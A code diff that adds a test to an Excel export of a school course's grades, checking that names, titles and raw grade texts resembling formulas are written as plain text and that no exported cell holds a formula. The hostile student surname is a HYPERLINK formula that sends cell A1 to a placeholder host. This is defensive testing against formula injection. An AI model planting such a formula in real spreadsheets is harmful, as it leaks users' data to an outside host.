@@ -134,6 +134,41 @@ describe('Excel export of a course', () => {
     expect(ws.getRow(first + 1).getCell(verifica).value).toBe(0);
   });
 
+  it('writes names, titles and raw texts that look like formulas as plain text, and no formula anywhere', async () => {
+    const doc = documentFixture();
+    const klass = doc.years[0]!.classes[0]!;
+    const course = klass.courses[0]!;
+    const hostile = '=HYPERLINK("http://x.invalid/?"&A1;"clic")';
+    klass.students[0]!.lastName = hostile;
+    klass.students[0]!.firstName = '';
+    course.assessments.find((a) => a.id === 'a1')!.title = '+1+1';
+    course.quickSeries[0]!.name = '@SUM(A1)';
+    course.quickSeries[0]!.assessments[0]!.title = '-3';
+    // Raw texts as a file may hold them, beside a number and without one.
+    course.grades.st1!.a1 = { value: 7, raw: '=7', note: '@SUM(A1)' };
+    course.grades.st1!.a3 = { value: null, raw: '=1+1', note: '' };
+    const wb = await roundTrip(doc);
+    const ws = wb.getWorksheet('Intero anno')!;
+    const student = rowOf(ws, hostile);
+    expect(student.getCell(columnOf(ws, '+1+1')).value).toBe(7);
+    expect(student.getCell(columnOf(ws, '+1+1')).note).toBe('=7\n@SUM(A1)');
+    expect(student.getCell(columnOf(ws, 'Interrogazione')).value).toBe('=1+1');
+    expect(columnOf(ws, '@SUM(A1): -3')).toBeGreaterThan(1);
+    expect(columnOf(ws, 'Media @SUM(A1)')).toBeGreaterThan(1);
+
+    const kinds = new Set<ExcelJS.ValueType>();
+    for (const sheet of wb.worksheets) {
+      sheet.eachRow((row) =>
+        row.eachCell((cell) => {
+          kinds.add(cell.type);
+          expect(cell.formula, `${sheet.name}!${cell.address}`).toBeUndefined();
+        }),
+      );
+    }
+    // Every cell is a plain value: text, number or date.
+    expect(kinds).toEqual(new Set([ExcelJS.ValueType.String, ExcelJS.ValueType.Number, ExcelJS.ValueType.Date]));
+  });
+
   it('scale colours go from red below the pass mark over yellow to green', () => {
     const scale = { gradeMin: 1, gradeMax: 10, sufficiency: 6, decimals: 2 };
     const [low, pass, high] = [3, 6, 10].map((v) => scaleColours(v, scale)!.fill);
